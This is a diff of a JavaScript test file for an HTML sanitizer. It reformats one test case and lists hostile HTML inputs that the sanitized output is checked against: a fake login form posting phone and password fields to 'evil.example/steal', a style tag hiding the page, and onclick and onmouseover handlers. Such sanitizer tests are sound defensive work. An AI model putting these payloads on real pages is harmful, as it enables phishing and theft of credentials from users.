@@ -13,7 +13,11 @@ describe('richHtml', () => {
   });
 
   it.each([
-    ['a fake login form', '<form action="https://evil.example/steal"><input name="phone"><input type="password"><button>登录</button></form>', /<form|<input|<button|action=/],
+    [
+      'a fake login form',
+      '<form action="https://evil.example/steal"><input name="phone"><input type="password"><button>登录</button></form>',
+      /<form|<input|<button|action=/,
+    ],
     ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea>', /<select|<option|<textarea/],
     ['a style element restyling the app', '<style>body{display:none}</style><p>x</p>', /<style|display:none/],
     ['an event handler on an allowed tag', '<p onclick="alert(1)" onmouseover="alert(2)">x</p>', /onclick|onmouseover/],
